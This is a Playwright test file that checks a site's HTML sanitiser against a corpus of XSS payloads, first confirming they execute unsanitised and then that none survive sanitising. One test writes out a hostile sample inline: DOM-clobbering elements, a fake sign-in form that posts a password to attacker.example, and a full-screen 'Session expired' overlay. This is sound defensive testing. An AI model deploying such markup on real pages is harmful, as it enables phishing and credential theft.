import { spawnSync } from 'node:child_process'
import type { Page } from '@playwright/test'
import { HostileHtml } from '../src/publishing/hostileHtml'
import { expect, open, test } from './fixtures'
import { siteOrigin } from './site'

// The sanitiser is bundled here as the site's build bundles it (same library, same settings)
// and handed to a page of the served site under an address of its own, so the production
// build carries no test entry and exposes nothing.
const ModulePath = '/__sanitizer-under-test.js'

// Vite runs in a child process of its own: run inside a test worker, it left the trace files of
// tests in other workers missing.
const bundleScript = `
import { build } from 'vite'
const [result] = await build({
  configFile: false,
  logLevel: 'silent',
  build: {
    write: false,
    lib: { entry: 'src/publishing/sanitizeHtml.ts', formats: ['es'] },
    rolldownOptions: { output: { codeSplitting: false } },
  },
})
process.stdout.write(result.output[0].code)
`

function bundleSanitizer(): string {
  const bundled = spawnSync(process.execPath, ['--input-type=module', '-e', bundleScript], {
    encoding: 'utf8',
    maxBuffer: 16 * 1024 * 1024,
  })
  if (bundled.status !== 0 || !bundled.stdout) throw new Error(`the sanitiser did not bundle: ${bundled.stderr}`)
  return bundled.stdout
}

/**
 * Pictures answer with an empty body (so "onerror" payloads get their error without a failed
 * request in the console) and outside sites with an empty page, as nothing outside is reachable.
 */
async function quietNetwork(page: Page, sanitizer: string): Promise<void> {
  await page.route('**/*', async (route) => {
    const request = route.request()
    const url = new URL(request.url())
    if (url.pathname === ModulePath) return route.fulfill({ contentType: 'text/javascript', body: sanitizer })
    if (request.resourceType() === 'image') return route.fulfill({ contentType: 'image/png', body: '' })
    if (url.origin !== siteOrigin()) return route.fulfill({ contentType: 'text/html', body: '' })
    if (request.resourceType() === 'document') {
      // The site's policy would stop the payloads itself: the sanitiser is checked on its own here.
      const response = await route.fetch()
      const headers = Object.fromEntries(
        Object.entries(response.headers()).filter(([name]) => name.toLowerCase() !== 'content-security-policy'),
      )
      return route.fulfill({ response, headers })
    }
    return route.continue()
  })
}

interface Outcome {
  name: string
  inserted: string
  again: string | null
  ran: boolean
}

/** Inserts each entry into the live page, sanitised or as it stands, and notes whether it ran. */
function insertEach(page: Page, corpus: [string, string][], sanitise: boolean): Promise<Outcome[]> {
  return page.evaluate(
    async ({ path, entries, clean }) => {
      const { sanitizeHtml } = (await import(path)) as { sanitizeHtml: (html: string) => Promise<string> }
      const flagged = window as Window & { pwned?: number }
      const outcomes: Outcome[] = []
      for (const [name, html] of entries) {
        const inserted = clean ? await sanitizeHtml(html) : html
        const holder = document.createElement('div')
        document.body.append(holder)
        // A contextual fragment runs the scripts it holds, where innerHTML would not.
        holder.append(document.createRange().createContextualFragment(inserted))
        // Time for load and error events, frames and animations to fire.
        await new Promise((resolve) => setTimeout(resolve, 150))
        const ran = flagged.pwned === 1
        delete flagged.pwned
        holder.remove()
        outcomes.push({ name, inserted, again: clean ? await sanitizeHtml(inserted) : null, ran })
      }
      return outcomes
    },
    { path: ModulePath, entries: corpus, clean: sanitise },
  )
}

test.describe('the hostile corpus in Chromium', () => {
  let sanitizer = ''

  test.beforeAll(() => {
    sanitizer = bundleSanitizer()
  })

  test.beforeEach(async ({ page }) => {
    await quietNetwork(page, sanitizer)
    await open(page, '/about')
  })

  test('the check is live: unsanitised, payloads run in this page', async ({ page }) => {
    // The payloads that run on their own once inserted; the rest need a click, a navigation or
    // an older browser, and are left out here because their failed attempts reach the console.
    const live = [
      'script element',
      'event attribute',
      'event attribute in capitals',
      'details ontoggle',
      'iframe srcdoc',
      'iframe script scheme',
      'embed with srcdoc',
      'mutation through noscript',
      'comment breakout',
      'textarea breakout',
    ]
    const outcomes = await insertEach(page, HostileHtml.filter(([name]) => live.includes(name)), false)
    expect(outcomes.filter((outcome) => outcome.ran).map((outcome) => outcome.name)).toEqual(live)
  })

  test('no payload runs once sanitised, and sanitising the output again changes nothing', async ({ page }) => {
    const outcomes = await insertEach(page, HostileHtml, true)
    expect(outcomes).toHaveLength(HostileHtml.length)
    expect(outcomes.filter((outcome) => outcome.ran).map((outcome) => outcome.name)).toEqual([])
    for (const outcome of outcomes) expect(outcome.again, outcome.name).toBe(outcome.inserted)
  })

  test('sanitised content names no globals of the page, asks for nothing and lays nothing over it', async ({ page }) => {
    const found = await page.evaluate(async (path) => {
      const { sanitizeHtml } = (await import(path)) as { sanitizeHtml: (html: string) => Promise<string> }
      const holder = document.createElement('div')
      document.body.append(holder)
      holder.innerHTML = await sanitizeHtml(
        '<a id="pwned" href="/x">x</a><img name="cookie" src="/a.jpg" alt="">' +
          '<form id="signin" action="https://attacker.example/"><input name="password" type="password"><button>Go</button></form>' +
          '<div class="cover" style="position: fixed; inset: 0; z-index: 9999">Session expired</div>',
      )
      const cover = holder.querySelector('.cover')
      const outcome = {
        globals: ['pwned', 'signin'].filter((name) => name in window),
        cookie: typeof document.cookie,
        controls: holder.querySelectorAll('form, input, button').length,
        position: cover ? getComputedStyle(cover).position : null,
      }
      holder.remove()
      return outcome
    }, ModulePath)
    expect(found).toEqual({ globals: [], cookie: 'string', controls: 0, position: 'static' })
  })
})
